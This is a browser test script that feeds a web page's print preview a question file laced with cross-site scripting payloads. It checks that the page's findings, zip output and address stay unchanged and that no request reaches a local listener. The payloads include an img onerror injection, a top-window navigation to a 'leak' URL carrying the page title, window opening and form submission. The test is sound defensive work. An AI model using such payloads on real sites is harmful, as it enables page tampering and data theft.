'use strict';
// A hostile question file in the web page, velmora.html, in the browser engine
// that VELMORA_ENGINE names (tests/browser/engines.js): whatever its markup
// does in the preview, the findings, the zip and the address stay as they
// were and nothing is sent. The markup runs from print.html, which holds every
// question and which the page's own button puts in the preview. Each attempt
// tells the page that it has run by a message, so that the test waits for a
// state; a server on 127.0.0.1 that the attempts aim at must hear nothing.
//
// Usage: node hostile.test.js VELMORA_HTML
// Exits with SKIP_EXIT_CODE when the engine or its driver is missing, or the
// page was not built (web_page builds it), unless VELMORA_REQUIRE_BROWSER=1.

const assert = require('node:assert/strict');
const fs = require('node:fs');
const http = require('node:http');
const path = require('node:path');
const { pathToFileURL } = require('node:url');
const { describe, it, before, after } = require('node:test');
const engines = require('../browser/engines');

const [pageFile] = process.argv.slice(2);
if (!pageFile) {
  console.error('usage: node hostile.test.js VELMORA_HTML');
  process.exit(2);
}
if (!fs.existsSync(pageFile)) engines.unavailable('web page hostile files', `${pageFile} was not built`);
const PAGE_URL = pathToFileURL(path.resolve(pageFile)).href;

// What each attempt does. "//" would end the field, so a URL spells its
// slashes as \x2f; the port is the listening server's.
const outside = (port, what) => `'http:\\x2f\\x2f127.0.0.1:${port}\\x2f${what}'`;
const attempts = [
  ['writes into the findings', () => "parent.document.getElementById('problems-summary').textContent='Fine.'"],
  ['replaces the zip maker', () => 'parent.fflate.zipSync=function(){return new Uint8Array([80,75,5,6])}'],
  ['navigates the top', (port) => `top.location=${outside(port, 'leak?d=')}+encodeURIComponent(document.title)`],
  ['opens a window', (port) => `window.open(${outside(port, 'open')})`],
  [
    'submits a form',
    (port) =>
      "var f=document.createElement('form');f.method='post';" +
      `f.action=${outside(port, 'form')};document.body.append(f);f.submit()`,
  ],
];

const hostileFile = (script) =>
  Buffer.from(
    `1//<img src=x onerror="try{${script}}finally{parent.postMessage({ran:1},'*')}">Which?//a//b//c//d//(A) a//n\r\n` +
      // A slip, so that the findings have something to lose.
      '2//Which one?//a//b//c//d//(A) a\r\n',
    'latin1',
  );

// Plain functions of the page, run inside it.
function listenForTheAttempt() {
  window.addEventListener('message', (event) => {
    if (event.data && event.data.ran === 1) document.body.dataset.attempted = 'yes';
  });
  return true;
}
function whatThePageShows() {
  return [document.getElementById('problems-summary').textContent, document.getElementById('problems').innerHTML];
}
const runsAre = (runs) => document.body.dataset.runs === String(runs);
const attempted = () => document.body.dataset.attempted === 'yes';
const pressButton = (id) => {
  document.getElementById(id).click();
  return true;
};

describe('a hostile question file reaches nothing outside the preview', () => {
  const heard = [];
  const server = http.createServer((request, response) => {
    heard.push(request.url);
    response.writeHead(204).end();
  });
  let engine;
  before(async () => {
    await new Promise((resolve) => server.listen(0, '127.0.0.1', resolve));
    engine = await engines.open('web page hostile files');
  });
  after(async () => {
    await engine?.close();
    server.close();
  });

  for (const [what, script] of attempts) {
    it(`one that ${what}`, async () => {
      const page = await engine.newPage({ width: 1000, height: 900 });
      await page.goto(PAGE_URL);
      await page.evaluate(listenForTheAttempt);
      await page.evaluate(pressButton, 'print');
      await page.setFiles('#file', [{ name: 'hostile.txt', bytes: hostileFile(script(server.address().port)) }]);
      await page.waitFor(runsAre, 1);
      const shown = await page.evaluate(whatThePageShows);
      assert.match(shown[0], /error/);
      const zip = await page.download(() => page.evaluate(pressButton, 'download'));
      await page.evaluate(pressButton, 'show-print');
      await page.waitFor(attempted, null, { what: 'the attempt in print.html' });
      assert.deepEqual(await page.evaluate(whatThePageShows), shown);
      const again = await page.download(() => page.evaluate(pressButton, 'download'));
      assert.deepEqual(again.bytes, zip.bytes);
      assert.equal(await page.url(), PAGE_URL);
      await page.close();
      assert.deepEqual(heard, []);
    });
  }
});
